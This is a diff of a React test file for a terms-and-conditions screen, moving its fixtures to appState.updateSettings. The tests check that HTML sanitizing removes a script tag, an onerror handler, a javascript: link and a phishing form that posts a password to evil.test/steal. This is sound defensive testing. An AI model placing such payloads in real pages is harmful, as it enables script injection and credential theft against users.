@@ -2,14 +2,14 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { cleanup, render, screen } from '@testing-library/react';
 import { Get, setLocale } from '../../platform/state';
-import { Constant } from '../../constant/constant';
 import { ThemeController } from '../../themes/theme_controller';
 import { TermsAndConditionScreen } from './terms_and_condition_screen';
+import { appState } from '../../constant/app_state';
 
 beforeEach(() => {
-  Constant.privacyPolicy = '<p>Default privacy</p>';
-  Constant.privacyPolicyAr = '<p>خصوصية</p>';
-  Constant.termsAndCondition = '<h2>Terms</h2><p><strong>Bold</strong> and <em>em</em></p><ul><li>one</li></ul>';
+  appState.updateSettings({ privacyPolicy: '<p>Default privacy</p>' });
+  appState.updateSettings({ privacyPolicyAr: '<p>خصوصية</p>' });
+  appState.updateSettings({ termsAndCondition: '<h2>Terms</h2><p><strong>Bold</strong> and <em>em</em></p><ul><li>one</li></ul>' });
 });
 afterEach(() => {
   cleanup();
@@ -21,9 +21,11 @@ const body = () => screen.getByTestId('legal-body');
 
 describe('TermsAndConditionScreen', () => {
   it('renders formatting but no script and no event handler', () => {
-    Constant.termsAndCondition =
-      '<p><b>Read</b> <a href="https://x.lb">this</a></p><script>window.__ran = true</script>' +
-      '<img src="x" onerror="window.__ran = true"><a href="javascript:alert(1)">bad</a>';
+    appState.updateSettings({
+      termsAndCondition:
+        '<p><b>Read</b> <a href="https://x.lb">this</a></p><script>window.__ran = true</script>' +
+      '<img src="x" onerror="window.__ran = true"><a href="javascript:alert(1)">bad</a>',
+    });
     render(<TermsAndConditionScreen type="termAndCondition" />);
     expect(body().querySelector('b')).toHaveTextContent('Read');
     expect(body().querySelector('a[href="https://x.lb"]')).not.toBeNull();
@@ -33,9 +35,11 @@ describe('TermsAndConditionScreen', () => {
   });
 
   it('drops forms and their fields, keeping the text around them', () => {
-    Constant.termsAndCondition =
-      '<p>Sign in again:</p><form action="https://evil.test/steal"><input name="password" type="password">' +
-      '<textarea name="note"></textarea><button formaction="https://evil.test">Go</button></form><p>Thanks</p>';
+    appState.updateSettings({
+      termsAndCondition:
+        '<p>Sign in again:</p><form action="https://evil.test/steal"><input name="password" type="password">' +
+      '<textarea name="note"></textarea><button formaction="https://evil.test">Go</button></form><p>Thanks</p>',
+    });
     render(<TermsAndConditionScreen type="termAndCondition" />);
     expect(body().querySelector('form, input, textarea, button')).toBeNull();
     expect(body().innerHTML).not.toMatch(/evil\.test|password/);
@@ -57,7 +61,7 @@ describe('TermsAndConditionScreen', () => {
 
   it('falls back to the default privacy text when the Arabic one is empty', () => {
     setLocale('ar');
-    Constant.privacyPolicyAr = '';
+    appState.updateSettings({ privacyPolicyAr: '' });
     render(<TermsAndConditionScreen type="privacy" />);
     expect(body()).toHaveTextContent('Default privacy');
   });
